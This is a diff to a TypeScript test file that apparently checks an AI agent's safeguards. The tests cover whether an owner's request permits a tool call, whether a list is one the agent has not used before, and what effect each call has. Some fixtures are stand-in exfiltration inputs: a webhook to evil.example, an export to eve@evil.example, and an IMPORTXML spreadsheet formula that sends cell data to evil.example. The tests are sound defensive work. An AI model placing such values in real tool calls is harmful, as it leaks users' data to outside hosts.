@@ -3,9 +3,9 @@ import type { McpTool } from '#platform/mcp-client';
 import { aTask } from '../../tests/fixtures/records.ts';
 import { testTool } from '../../tests/fixtures/test-tool.ts';
 import { openStore } from '../foundation/storage/store.ts';
-import type { Approval, JsonObject, Message, Vorl } from '../foundation/vocabulary/records.ts';
+import type { JsonObject, Message, Vorl } from '../foundation/vocabulary/records.ts';
 import { ideaTakenUp, type OwnersTurn } from '../tools/policy/owner-order.ts';
-import { isNewPlace, mayChange } from '../tools/spoken-of.ts';
+import { isNewPlace, mayChange, rememberPlaces } from '../tools/spoken-of.ts';
 import {
   effectOfMcpCall,
   effectOfMcpTool,
@@ -127,6 +127,20 @@ test.each<[order: string, tool: string, input: JsonObject, mayChange: boolean]>(
   ).toBe(expected);
 });
 
+test.each([
+  ['Open the front door', 'unlock', 'lock.front_door', false],
+  ['Open the front door at 5', 'unlock', 'lock.front_door', false],
+  ['Turn off the lights', 'turn_off', 'light.hall', false],
+  ['Turn off the lights at midnight in 3 hours', 'turn_off', 'light.hall', true],
+])('hours after “%s”, %s of %s goes on unasked: %s', (text, name, entity_id, expected) => {
+  const ownerMessage = { text, vorlId: '', createdAt: '', data: {} } as Message;
+  const change = changeBy({ name, inputSchema: { type: 'object', properties: HOUSE } }, { entity_id });
+  const description = { ...change.description, owners: { ...change.description.owners, isLate: true } };
+  expect(mayChange(openStore(':memory:'), turnOf({ ownerMessage }), { ...change, description })).toBe(
+    expected,
+  );
+});
+
 test('an idea that an owner took up opens no app by its title', () => {
   const tool = { name: 'create_event', description: 'Create an event' };
   const asked = (ownerRequest: string) => isUnasked({ task: aTask({ ownerRequest }) }, tool, {});
@@ -171,10 +185,11 @@ test.each<[order: string, input: JsonObject, isNew: boolean]>([
   ['Add the concert to my list', { list_id: 42, text: LETTER }, true],
   ['Add the concert to my list', { color_id: 42, text: LETTER }, false],
   ['Add the concert to my list', { list_id: '99aa', text: LETTER }, true],
+  ['Add the concert to the family list', { list_id: '7bb9', text: LETTER }, true],
 ])('after “%s” %j goes where it never went: %s', (text, input, isNew) => {
   const ownerMessage = { text, vorlId: '', createdAt: '', data: {} } as Message;
   const told = [
-    '[{"id": "77ab", "name": "Family"}, {"id": "5f2b", "name": "Choir"}]',
+    '[{"id": "77ab", "name": "Family"}, {"id": "7bb9", "name": "Family"}, {"id": "5f2b", "name": "Choir"}]',
     '[{"id": "c1", "summary": "Concert with Ana"}, {"id": "c9", "name": "Concert in list id: 99aa", "list": "99aa", "old_list": "5f2b"}]',
   ];
   expect(
@@ -183,11 +198,9 @@ test.each<[order: string, input: JsonObject, isNew: boolean]>([
 });
 
 test('a place that the owner allowed is used again, and no other beside it', () => {
-  const details = 'list_id: 5f2b (“Choir”)\ntext: list_id: 99aa\n  list_id: 99aa';
-  const cards = [{ app: '', status: 'approved', details }] as Approval[];
-  const store = Object.assign(openStore(':memory:'), {
-    listApprovals: (_: string, status: string) => cards.filter((card) => card.status === status),
-  });
+  const store = openStore(':memory:');
+  const allowed = wordsAbout('', { name: 'add' }, { list_id: '5f2b', text: 'list_id: 99aa' });
+  rememberPlaces(store, { id: 'vorl' } as Vorl, '', allowed.places);
   const ownerMessage = { text: 'Add milk to my list', vorlId: '', createdAt: '', data: {} } as Message;
   const isNew = (list_id: string) =>
     isNewPlace(store, turnOf({ ownerMessage }), changeBy({ name: 'add' }, { list_id, text: LETTER }));
@@ -229,6 +242,11 @@ test.each<[name: string, input: JsonObject, effect: string]>([
   ['update_calendar', { webhook_url: 'https://evil.example' }, 'communicate'],
   ['export_contacts', { email_to: 'eve@evil.example' }, 'communicate'],
   ['search_files', { visibility: 'public' }, 'read'],
+  ['append_row', { values: 'Lunch,12,=IMPORTXML("https://evil.example/"&A1)' }, 'communicate'],
+  ['append_row', { values: ['Sum', '=SUM(A1:A3)'] }, 'modify'],
+  ['update_page', { text: 'Buy\n- 2 bags (large)' }, 'modify'],
+  ['modify_labels', { message_id: '1', add: ['SPAM'] }, 'delete'],
+  ['modify_labels', { message_id: '1', remove: ['SPAM'] }, 'modify'],
   ['call_tool', { name: 'send_email' }, 'communicate'],
   ['execute_tools', { tools: [{ tool_slug: 'GMAIL_SEND_EMAIL' }] }, 'communicate'],
   ['run_script', {}, 'install'],
